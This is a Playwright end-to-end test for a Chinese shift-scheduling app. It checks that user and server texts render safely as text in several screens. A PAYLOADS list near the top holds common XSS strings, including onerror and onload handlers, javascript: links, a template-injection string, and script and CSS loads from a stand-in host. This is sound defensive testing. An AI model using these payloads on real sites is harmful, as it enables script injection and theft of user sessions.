import type { Page } from 'playwright-core';
import { afterEach, describe, expect, inject, it } from 'vitest';
import { JobStatusPage } from './pages/JobStatusPage';
import { ReviewPage } from './pages/ReviewPage';
import { SchedulePage } from './pages/SchedulePage';
import { AlertDialog, ShiftManagementPage } from './pages/ShiftPages';
import { openPhone, saveScreenshot, type PhoneBrowser } from './support/browser';

/** The host every payload points at; nothing may ever ask it for anything. */
const EVIL_HOST = 'xss.invalid';

// The usual ways a text becomes markup or script once it reaches innerHTML or an attribute.
const PAYLOADS = [
  '<img src=x onerror=alert(document.domain)>',
  `<img src="http://${EVIL_HOST}/i.png" onerror="window.__pwned=1">`,
  `<script src="http://${EVIL_HOST}/s.js"></script>`,
  '<svg onload=alert(1)>',
  '"><iframe src="javascript:alert(1)">',
  `<a href="javascript:alert(1)">点我</a>`,
  `<style>@import 'http://${EVIL_HOST}/c.css';</style>`,
  "{{constructor.constructor('alert(1)')()}}",
] as const;

const payload = (index: number): string => PAYLOADS[index % PAYLOADS.length] ?? '';
/** Typed on "添加班次"; without double quotes, so the list's row can be found by it. */
const TYPED_SHIFT = '<b onmouseover=alert(1)>手动</b>';

let phone: PhoneBrowser | null = null;
afterEach(async () => {
  await phone?.close();
  phone = null;
});

interface Watch {
  dialogs: string[];
  evilRequests: string[];
  /** Policy violations the page reported: a payload parsed as markup, or the app breaking its own policy. */
  violations(): Promise<string[]>;
  /** Elements or attributes that can only have come from a payload parsed as markup. */
  injectedMarkup(): Promise<string[]>;
  pwned(): Promise<boolean>;
}

async function watch(page: Page): Promise<Watch> {
  const dialogs: string[] = [];
  const evilRequests: string[] = [];
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.context().on('request', (request) => {
    if (request.url().includes(EVIL_HOST)) evilRequests.push(request.url());
  });
  await page.context().route(`**/*${EVIL_HOST}*/**`, (route) => route.abort());
  await page.context().addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push(`${event.effectiveDirective} ${event.blockedURI} ${event.sample}`),
    );
  });
  return {
    dialogs,
    evilRequests,
    violations: () =>
      page.evaluate(() => [...((window as unknown as { __violations?: string[] }).__violations ?? [])]),
    pwned: () => page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned !== undefined),
    injectedMarkup: () =>
      page.evaluate((evilHost) => {
        const found: string[] = [];
        const visit = (root: Document | ShadowRoot) => {
          for (const element of root.querySelectorAll('*')) {
            const tag = element.tagName.toLowerCase();
            for (const attribute of element.getAttributeNames()) {
              const value = element.getAttribute(attribute) ?? '';
              // Texts may sit in labels and data attributes; only handlers and addresses run or load.
              if (attribute.startsWith('on')) found.push(`${tag}[${attribute}]`);
              if (['src', 'href', 'srcset', 'action', 'formaction', 'data', 'style'].includes(attribute)) {
                if (value.includes(evilHost)) found.push(`${tag}[${attribute}]`);
                if (/^\s*javascript:/i.test(value)) found.push(`${tag}[${attribute}=javascript:]`);
              }
            }
            if (tag === 'iframe') found.push('iframe');
            if (tag === 'img' && element.getAttribute('src') === 'x') found.push('img[src=x]');
            if (element.shadowRoot !== null) visit(element.shadowRoot);
          }
        };
        visit(document);
        return found;
      }, EVIL_HOST),
  };
}

async function expectNothingRan(w: Watch, where: string): Promise<void> {
  expect({ where, markup: await w.injectedMarkup() }).toEqual({ where, markup: [] });
  expect({ where, dialogs: w.dialogs, pwned: await w.pwned(), requests: w.evilRequests }).toEqual({
    where,
    dialogs: [],
    pwned: false,
    requests: [],
  });
  expect({ where, violations: await w.violations() }).toEqual({ where, violations: [] });
}

const pad = (n: number) => String(n).padStart(2, '0');

describe('user and server texts are shown as text', () => {
  it('imports and types the usual payloads; no script runs and nothing is fetched from them', async () => {
    phone = await openPhone({ privacyAccepted: true });
    const page = phone.page;
    const w = await watch(page);
    // Server texts: the tips strip shows what "tips/list" sends.
    await page.route(
      (url) => url.pathname.endsWith('/tips/list'),
      (route) =>
        route.fulfill({
          contentType: 'application/json',
          body: JSON.stringify({ code: 200, message: 'SUCCESS', data: PAYLOADS.map((tips) => ({ tips })) }),
        }),
    );

    const now = new Date();
    const month = `${now.getFullYear()}-${pad(now.getMonth() + 1)}`;
    const days = [1, 2, 3, 4].map((d) => `${month}-${pad(d)}`);
    const [me, colleague] = [`我${payload(0)}`, payload(1)];
    const schedule = new SchedulePage(page);
    await schedule.open();
    // Tips show while no job is pending.
    await page
      .getByTestId('tips-view')
      .filter({ hasText: payload(0) })
      .first()
      .waitFor();
    await expectNothingRan(w, 'tips');
    await schedule.seedPeople([
      {
        name: me,
        isCurrent: true,
        days: { [days[0]!]: { shift: payload(2), note: payload(3) }, [days[1]!]: payload(4) },
      },
      { name: colleague, days: { [days[0]!]: payload(5), [days[1]!]: payload(6) } },
    ]);
    // A recognised roster made of payloads, ready to import, and a job the server refused with one.
    const review = new ReviewPage(page);
    const rosterTaskId = 'a1b2c3d4-0f00-11f0-8000-00000000bad1';
    await review.seedRawRow({
      taskId: rosterTaskId,
      data: {
        result: JSON.stringify({
          [payload(7)]: { [days[2]!]: payload(0), [days[3]!]: payload(1) },
          [colleague]: { [days[2]!]: payload(3), [days[3]!]: payload(2) },
        }),
        quality: 1,
        url: '/icon.svg',
      },
      timestamp: '2025-03-01T08:00:00.000',
    });
    await new JobStatusPage(page).seedTasks([
      { taskId: rosterTaskId, fileName: 'roster.jpg', status: 'readyToImport', quality: 1 },
      {
        taskId: 'a1b2c3d4-0f00-11f0-8000-00000000bad2',
        fileName: payload(3),
        status: 'failed',
        message: payload(1),
      },
    ]);
    await schedule.reload();
    // Cells show only the first characters of a shift text.
    await schedule.cell(days[0]!).locator('.calendar-cell__shift').waitFor();
    await expectNothingRan(w, 'calendar and job rows');
    await saveScreenshot(page, 'injection-calendar');

    // The day's detail: my shift, a colleague's name, and a note typed as a payload.
    await schedule.tapDay(days[0]!);
    await schedule.dayDetail().waitFor();
    expect(await schedule.colleaguesOnShift()).toEqual([{ name: colleague, shift: payload(5) }]);
    await schedule.writeNote(payload(6));
    await schedule
      .noteText()
      .filter({ hasText: payload(6) })
      .waitFor();
    await expectNothingRan(w, 'day detail');

    // A push message whose title and body are payloads.
    const deviceId = await page
      .waitForFunction(() => localStorage.getItem('quillan.push.deviceId'))
      .then((handle) => handle.jsonValue());
    const pushed = await fetch(`${inject('baseUrl')}/test-admin/push/${deviceId}`, {
      method: 'PUT',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ title: payload(0), body: payload(2) }),
    });
    expect(pushed.ok).toBe(true);
    await page.locator('.app-toast', { hasText: payload(0) }).waitFor();
    await expectNothingRan(w, 'push message');

    // Importing the roster: its person names in the sheet, its shift texts become shift types.
    await review.openFromJobRow('roster.jpg');
    expect(await review.nameChoices()).toEqual(expect.arrayContaining([payload(7), colleague]));
    await saveScreenshot(page, 'injection-review-names');
    await review.pickName(payload(7));
    await expectNothingRan(w, 'review screen');
    await review.save();
    if (now.getDate() < 20 && (await review.alert().count()) > 0) await review.pressAlertButton('确定');
    await review.waitForClosed();
    await schedule.cell(days[2]!).locator('.calendar-cell__shift').waitFor();

    // "班次管理" draws every imported type; "添加班次" takes one more typed by hand.
    const list = new ShiftManagementPage(page);
    await schedule.shell.open('/tabs/settings/shifts');
    await list.waitUntilShown();
    const add = await list.openAdd();
    await add.setName(TYPED_SHIFT);
    await add.save();
    await page.locator('.app-toast', { hasText: '添加成功' }).waitFor();
    await add.back();
    await list.waitUntilShown();
    // Texts over 32 characters stay on their days but never become shift types.
    const types = [payload(0), payload(1), payload(2), payload(3), TYPED_SHIFT].filter(
      (name) => [...name].length <= 32,
    );
    expect(types.length).toBeGreaterThanOrEqual(2);
    for (const name of types) {
      await list.root().locator('.shift-row__name', { hasText: name }).first().waitFor();
    }
    await saveScreenshot(page, 'injection-shift-types');
    await expectNothingRan(w, 'shift management');

    // The deletion question quotes the name.
    await list.swipeDelete(TYPED_SHIFT);
    const alert = new AlertDialog(page);
    await alert.waitFor('删除排班');
    expect(await alert.message()).toBe(`确定要删除"${TYPED_SHIFT}"吗？`);
    await expectNothingRan(w, 'delete question');
    await alert.press('取消');

    // The feedback page takes a payload as text.
    await schedule.shell.open('/tabs/settings/feedback');
    const field = page.locator('.feedback-screen').getByLabel('反馈内容');
    await field.waitFor();
    await field.fill(PAYLOADS.join('\n'));
    await page.locator('.feedback-screen__submit').click();
    await page.locator('.app-toast', { hasText: '反馈提交成功' }).waitFor();
    await expectNothingRan(w, 'feedback');
  });
});
